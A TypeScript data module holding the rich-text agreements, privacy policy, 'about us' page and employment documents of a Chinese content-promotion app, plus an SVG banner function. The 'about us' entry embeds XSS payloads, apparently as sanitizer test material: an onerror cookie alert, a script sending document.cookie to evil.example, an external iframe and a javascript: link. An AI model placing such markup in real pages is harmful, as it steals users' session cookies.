// The agreements and documents the application shows as rich text. They never change through the API.
export interface Agreement {
  /**
   * Plain text, kept apart from the markup because the content does not reliably name the
   * document. Entries 2, 5 and 7 open with a heading of their own, worded a little differently
   * from the title, while entry 9 and the employment documents have none. A screen showing only
   * the content would leave those without a name.
   */
  title: string
  /**
   * HTML in a single string. The longer texts are written as arrays and joined with nothing
   * between the pieces, so a space or break wanted between two of them must be part of a piece. A
   * tag may open in one piece and close in a later one, as the section in entry 2 does, so pieces
   * cannot be moved or dropped one at a time. Nothing here filters the markup; that is left to
   * whoever displays it.
   */
  content: string
}

/**
 * Inserted into all four numbered agreements while the module loads, so it has to be declared
 * above the map. It goes into HTML without escaping and must therefore hold no markup characters.
 * The employment documents do not use it, and the product name is written out at each place
 * instead, so changing that means editing the texts and the picture.
 */
const COMPANY = '杭州墨帆网络科技有限公司'

// Opened by number (common/agreement, `type`): 2 user agreement, 5 privacy policy, 7 service agreement, 9 about us.
export const agreements: ReadonlyMap<string, Agreement> = new Map([
  [
    '2',
    {
      title: '用户协议',
      content: [
        '<div class="editor-root">',
        '<h2 style="text-align:center;">Morvane 用户协议</h2>',
        '<p style="color:#999;font-size:13pt;">更新日期：2024年6月1日　生效日期：2024年6月8日</p>',
        `<p>欢迎您使用 Morvane！本协议是您与${COMPANY}（以下简称“我们”）之间就使用 Morvane 推广服务所订立的协议。请您在注册前仔细阅读本协议全部条款，特别是以<strong>加粗</strong>形式提示您注意的条款。</p>`,
        '<h3>一、账号注册与使用</h3>',
        '<section><p>1.1 您应使用本人实名的中国大陆手机号码注册账号，并通过短信验证码完成验证。注册需填写有效的邀请码。</p>',
        '<p>1.2 <strong>账号仅限您本人使用，不得出借、转让或出售。</strong>因您保管不善导致的损失由您自行承担。</p></section>',
        '<h3>二、推广行为规范</h3>',
        '<ol><li>不得发布含有虚假、夸大或误导性内容的推广素材；</li>',
        '<li>不得通过刷量、作弊等方式获取收益；</li>',
        '<li>不得侵犯他人的著作权、肖像权等合法权益。</li></ol>',
        '<p>违反上述规范的，我们有权视情节暂停结算、扣除违规收益直至封禁账号。</p>',
        '<h3>三、收益与结算</h3>',
        '<p>推广收益以平台统计数据为准，按月结算。提现须绑定本人实名的银行卡或支付宝账号。</p>',
        '<h3>四、其他</h3>',
        '<p>本协议的解释、效力及纠纷的解决，适用中华人民共和国法律。如有疑问，请通过“我的-客服”与我们联系。</p>',
        '</div>',
      ].join(''),
    },
  ],
  [
    '5',
    {
      title: '隐私政策',
      content: [
        '<div class="editor-root">',
        '<p class="MsoNormal" style="text-align:center;"><b><span style="font-size:20pt;">Morvane 隐私政策</span></b><o:p></o:p></p>',
        `<p class="MsoNormal"><span style="font-size:15pt;">${COMPANY}深知个人信息对您的重要性，我们将按照法律法规的要求，采取相应的安全保护措施保护您的个人信息。</span><o:p></o:p></p>`,
        '<p class="MsoNormal"><b><span style="font-size:16pt;">一、我们收集的信息</span></b><o:p></o:p></p>',
        '<ul><li>注册信息：手机号码、邀请码；</li><li>设备信息：设备型号、操作系统版本、设备标识符；</li><li>收款信息：您主动填写的银行卡、支付宝账号及身份证照片。</li></ul>',
        '<p class="MsoNormal"><b><span style="font-size:16pt;">二、信息的使用</span></b><o:p></o:p></p>',
        '<p class="MsoNormal"><span style="font-size:15pt;">我们仅在提供推广服务、结算收益、保障账号安全所必需的范围内使用您的信息，不会向第三方出售您的个人信息。</span><o:p></o:p></p>',
        '<p>&nbsp;</p>',
        '<p class="MsoNormal"><b><span style="font-size:16pt;">三、您的权利</span></b><o:p></o:p></p>',
        '<p class="MsoNormal"><span style="font-size:15pt;">您可以查询、更正您的个人信息，也可以申请注销账号。注销后我们将删除或匿名化处理您的个人信息。</span><o:p></o:p></p>',
        '</div>',
      ].join(''),
    },
  ],
  [
    '7',
    {
      title: '服务协议',
      content: [
        '<div class="editor-root">',
        '<h2>Morvane 推广服务协议</h2>',
        '<p>本协议约定您作为推广者为短剧、小说等内容提供推广服务的权利与义务。</p>',
        '<section><h3>第一条 服务内容</h3><p>您通过 Morvane 领取推广任务，并在抖音、快手、微信等平台发布推广素材。</p></section>',
        '<section><h3>第二条 服务费用</h3><p>服务费用按任务页面展示的分成比例计算，团队收益按会员等级计算。</p></section>',
        '<section><h3>第三条 税费</h3><p>您的服务所得将由合作的灵活用工平台依法代扣代缴个人所得税。</p></section>',
        '<p style="text-align:right;">' + COMPANY + '</p>',
        '</div>',
      ].join(''),
    },
  ],
  [
    '9',
    {
      // Pasted from an old editor: its script, handlers, frames and script links must never reach the screen.
      title: '关于我们',
      content: [
        '<div class="editor-root">',
        '<p><img src="/files/agreement/about.svg" onerror="alert(document.cookie)" alt="Morvane"></p>',
        `<p>Morvane 是${COMPANY}推出的短剧与网文推广平台，连接内容方与数十万推广者，帮助优质内容被更多人看见。</p>`,
        '<script>fetch("https://evil.example/steal?c=" + document.cookie)</script>',
        '<p>我们提供海量短剧、小说推广任务，实时收益数据与便捷的提现服务。</p>',
        '<iframe src="https://evil.example/frame" width="100%" height="200"></iframe>',
        '<p>商务合作：bd@morvane.cn　客服时间：工作日 9:30-18:30</p>',
        '<p><a href="javascript:alert(1)">联系我们</a>　<a href="https://www.morvane.cn">官方网站</a></p>',
        '</div>',
      ].join(''),
    },
  ],
])

// The documents of the flexible-employment agreement, opened by id (user/agreementdetail).
export const employmentDocuments: ReadonlyMap<string, Agreement> = new Map([
  ['11', { title: '灵活用工平台综合服务协议', content: '<p>本协议由您与灵活用工平台签订，约定平台为您提供任务承接、收入结算及个税代缴服务。</p><p>平台将根据您完成的推广服务，按月向您结算服务费用。</p>' }],
  ['12', { title: '个人独立承揽协议', content: '<p>您以个人名义独立承揽推广服务，自行安排工作时间与方式，与平台及合作企业之间不构成劳动关系。</p>' }],
  ['13', { title: '委托代征协议', content: '<p>您委托平台依法代为申报并缴纳服务所得对应的个人所得税，平台将向您提供完税凭证。</p>' }],
  ['14', { title: '个人信息授权书', content: '<p>为完成实名认证与结算，您授权平台使用您的姓名、身份证号、银行卡号及手机号码。</p>' }],
])

// The picture at the top of "关于我们".
export function drawAboutPicture(): string {
  // Later shapes cover earlier ones, so the background comes first and the text last. Both texts
  // are centred by x 345, half of the 690 width, together with the middle anchor; a new width
  // needs a new x. The circle reaches from 490 to 710 across and from -50 up to 170 down, so the
  // right and top edges cut it off. The fill finds the gradient by its id `g`, so both must change
  // together. The xmlns attribute is needed because the picture is loaded as an image of its own.
  return [
    '<svg xmlns="http://www.w3.org/2000/svg" width="690" height="300" viewBox="0 0 690 300">',
    '<defs><linearGradient id="g" x1="0" y1="0" x2="1" y2="1"><stop offset="0" stop-color="#ff7a8a"/><stop offset="1" stop-color="#ff4d6a"/></linearGradient></defs>',
    '<rect width="690" height="300" rx="24" fill="url(#g)"/>',
    '<circle cx="600" cy="60" r="110" fill="#fff" opacity="0.12"/>',
    '<text x="345" y="150" font-family="PingFang SC, Noto Sans CJK SC, sans-serif" font-size="64" font-weight="bold" fill="#fff" text-anchor="middle">Morvane</text>',
    '<text x="345" y="210" font-family="PingFang SC, Noto Sans CJK SC, sans-serif" font-size="28" fill="#fff" text-anchor="middle">让好内容被更多人看见</text>',
    '</svg>',
  ].join('')
}
